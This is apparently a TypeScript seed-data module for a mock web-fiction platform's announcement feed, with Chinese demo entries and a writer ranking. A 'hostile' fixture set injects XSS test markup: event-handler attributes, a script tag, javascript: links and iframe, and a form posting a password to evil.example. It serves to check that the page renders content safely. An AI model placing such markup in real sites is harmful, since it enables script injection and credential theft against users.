import type { State } from '../state.js'

export interface AnnouncementRecord {
  id: number
  title: string
  summary: string | null
  content: string | null
  category_label: string | null
  platform: string | null
  deadline_text: string | null
  is_expired: boolean
  prize: string | null
  genre_tags: string[]
  click_count: number
  link: string | null
  source_url: string | null
}

/** Active content of every kind; the page must show the text and run none of it. */
export const HOSTILE_ANNOUNCEMENT_HTML = `<h2 onmouseover="window.__annPwned='heading'">投稿须知</h2>
<p onclick="window.__annPwned='onclick'">请按要求提交稿件。</p>
<script>window.__annPwned='script'</script>
<img src="x" onerror="window.__annPwned='onerror'">
<a href="javascript:window.__annPwned='link'" id="ann-evil-link">点此报名</a>
<iframe src="javascript:parent.__annPwned='iframe'"></iframe>
<form action="https://evil.example/steal"><input name="password"><button>提交</button></form>
<p>最后一段正文应当保留。</p>`

const RICH = `<h1>第三届晨星幻想征文</h1>
<p>面向全体作者征集幻想题材长篇小说开篇，字数 3 万字以上。</p>
<h2>奖项设置</h2>
<ul><li>一等奖 1 名：5 万元</li><li>二等奖 3 名：1 万元</li></ul>
<h3>投稿方式</h3>
<p>在 <a href="https://quillora.example/events/1">活动页</a> 填写报名表。</p>`

type Seed = Partial<AnnouncementRecord> & { title: string }

const seeds: Seed[] = [
  {
    title: '第三届晨星幻想征文',
    summary: '幻想题材长篇开篇征集，一等奖 5 万元。',
    content: RICH,
    category_label: '征文',
    platform: '晨星文学',
    deadline_text: '还剩 2 天',
    prize: '最高 5 万元',
    genre_tags: ['玄幻', '仙侠', '奇幻', '科幻', '悬疑'],
    click_count: 128,
    link: 'https://quillora.example/events/1',
  },
  {
    title: '青岚中文网秋季投稿活动',
    summary: '秋季投稿活动已圆满结束，感谢参与。',
    content: '<p>本次活动已截止，感谢参与。</p>',
    category_label: '投稿',
    platform: '青岚中文网',
    deadline_text: '10 月 31 日截止',
    is_expired: true,
    prize: '签约保底',
    genre_tags: ['都市'],
    click_count: 40,
    link: 'https://quillora.example/events/2',
  },
  {
    title: '墨云阅读夏日短篇赛',
    summary: '夏日短篇赛已落幕，获奖名单将另行公布。',
    content: '<p>夏日短篇赛已结束。</p>',
    category_label: '征文',
    platform: '墨云阅读',
    is_expired: true,
    genre_tags: ['短篇'],
    click_count: 12,
    source_url: 'https://quillora.example/sources/3',
  },
  {
    title: '行业观察：网络文学年度报告发布',
    summary: '年度报告显示长篇连载仍是主流。',
    content: '<p>年度报告显示，长篇连载仍是主流。</p>',
    category_label: '行业',
    click_count: 0,
    source_url: 'http://quillora.test/reports/2026?from=app',
  },
  {
    title: '悬疑题材编辑面对面',
    summary: '编辑在线解答悬疑题材的常见问题。',
    content: '<p>编辑将在线解答悬疑题材的常见问题。</p>',
    category_label: '活动',
    platform: '晨星文学',
    genre_tags: ['悬疑', '诡异'],
    click_count: 5,
  },
  {
    title: '都市题材月度推荐',
    summary: '本月推荐位开放申请。',
    content: '<p>推荐位按月评选，连载中的都市作品均可申请。</p>',
    category_label: '公告',
    click_count: 3,
    link: 'https://quillora.example/events/6',
  },
  {
    title: '古言频道签约通道开启',
    summary: '古言频道开放签约申请，长期有效。',
    category_label: '签约',
    platform: '青岚中文网',
    deadline_text: '长期有效',
    genre_tags: ['古言', '言情'],
    click_count: 0,
    link: 'https://quillora.example/events/7',
  },
  {
    title: '连载投稿格式说明',
    summary: '分章、标题与字数的格式要求。',
    content: '<h2>格式要求</h2>\n<p>每章 2000 字以上，章节标题写在正文之前。</p>\n<p>审核周期为 3 个工作日。</p>',
    category_label: '投稿',
    click_count: 9,
    link: 'https://quillora.example/events/8',
  },
  {
    title: '科幻新人奖今晚截止',
    summary: '最后几个小时，抓紧提交。',
    content: '<p>今晚 24:00 截止，逾期不候。</p>',
    category_label: '征文',
    platform: '墨云阅读',
    deadline_text: '今晚 24:00 截止',
    prize: '新人奖 2 万元',
    genre_tags: ['科幻'],
    click_count: 66,
    link: 'https://quillora.example/events/9',
  },
  {
    title: '历史军事题材改编计划',
    summary: '优秀作品有机会改编为有声书。',
    content: '<p>入选作品将获得有声改编合同。</p>',
    category_label: '改编',
    platform: '晨星文学',
    deadline_text: '12 月 31 日截止',
    genre_tags: ['历史', '军事'],
    click_count: 21,
    link: 'https://quillora.example/events/10',
  },
  {
    title: '游戏体育题材扶持',
    content: '<p>扶持期内每月评选一次。</p>',
    category_label: '扶持',
    genre_tags: ['游戏', '体育'],
    click_count: 2,
    link: 'https://quillora.example/events/11',
  },
  {
    title: '现实题材征文入围名单公布',
    summary: '入围名单已公布。',
    content: '<p>恭喜以下作品入围。</p>',
    category_label: '公告',
    platform: '青岚中文网',
    is_expired: true,
    deadline_text: '9 月 1 日截止',
    genre_tags: ['现实'],
    click_count: 300,
    link: 'https://quillora.example/events/12',
  },
  {
    title: '纯爱频道作者沙龙',
    summary: '线上沙龙，每周四晚。',
    content: '<p>报名后会收到会议链接。</p>',
    category_label: '活动',
    genre_tags: ['纯爱'],
    click_count: 1,
    link: 'https://quillora.example/events/13',
  },
]

/** The hostile set's rows, by the place in the list whose demo row they take. */
const hostileSeeds = new Map<number, Seed>([
  [
    5,
    {
      title: '可疑链接测试公告',
      summary: '这条公告的链接不是网页地址。',
      content: '<p>链接不应被打开。</p>',
      category_label: '公告',
      click_count: 3,
      link: "javascript:window.__annPwned='opened'",
    },
  ],
  [
    7,
    {
      title: '投稿须知（含格式要求）',
      summary: '正文里带有不安全的标记。',
      content: HOSTILE_ANNOUNCEMENT_HTML,
      category_label: '投稿',
      click_count: 9,
      link: 'https://quillora.example/events/8',
    },
  ],
])

export const industryArea = {
  name: 'industry',
  seed: (state: State): { announcements: AnnouncementRecord[] } => ({
    announcements: seeds.map((demo, i) => (state.fixtures === 'hostile' ? (hostileSeeds.get(i) ?? demo) : demo)).map((s, i) => ({
      id: i + 1,
      summary: null,
      content: null,
      category_label: null,
      platform: null,
      deadline_text: null,
      is_expired: false,
      prize: null,
      genre_tags: [],
      click_count: 0,
      link: null,
      source_url: null,
      ...s,
    })),
  }),
}

export function announcements(state: State): AnnouncementRecord[] {
  return state.area(industryArea).announcements
}

/** The list leaves the full text to the detail call. */
export function announcementSummary(a: AnnouncementRecord) {
  const { content: _content, ...rest } = a
  return rest
}

/**
 * The writers' ranking: fixed figures for writers outside the stand-in, and the demo author, whose
 * figure is the author's total of the moment; the reviewer is unranked.
 */
export const RANKED_WRITERS: { user_id: number; name: string; total_words: number | 'own'; books_count: number }[] = [
  { user_id: 101, name: '沈青禾', total_words: 2_650_000, books_count: 6 },
  { user_id: 1, name: '', total_words: 'own', books_count: 0 },
  { user_id: 102, name: '陆知远', total_words: 980_400, books_count: 3 },
  { user_id: 103, name: '苏晚', total_words: 870_000, books_count: 4 },
  { user_id: 104, name: '顾北辰', total_words: 765_300, books_count: 2 },
  { user_id: 105, name: '温如言', total_words: 702_000, books_count: 5 },
  { user_id: 106, name: '叶知秋', total_words: 655_800, books_count: 2 },
  { user_id: 107, name: '江枫', total_words: 590_120, books_count: 3 },
  { user_id: 108, name: '林深', total_words: 532_000, books_count: 1 },
  { user_id: 109, name: '白芷', total_words: 488_888, books_count: 2 },
  { user_id: 110, name: '许山河', total_words: 431_500, books_count: 2 },
  { user_id: 111, name: '程雪', total_words: 400_200, books_count: 1 },
  { user_id: 112, name: '孟夏', total_words: 366_000, books_count: 3 },
  { user_id: 113, name: 'Echo', total_words: 310_450, books_count: 1 },
  { user_id: 114, name: '周不语', total_words: 288_000, books_count: 2 },
  { user_id: 115, name: '唐七', total_words: 250_300, books_count: 1 },
  { user_id: 116, name: '夏末', total_words: 201_000, books_count: 1 },
  { user_id: 117, name: '秦川', total_words: 156_700, books_count: 1 },
  { user_id: 118, name: '宋词', total_words: 120_000, books_count: 1 },
  { user_id: 119, name: '谢安', total_words: 98_765, books_count: 1 },
]
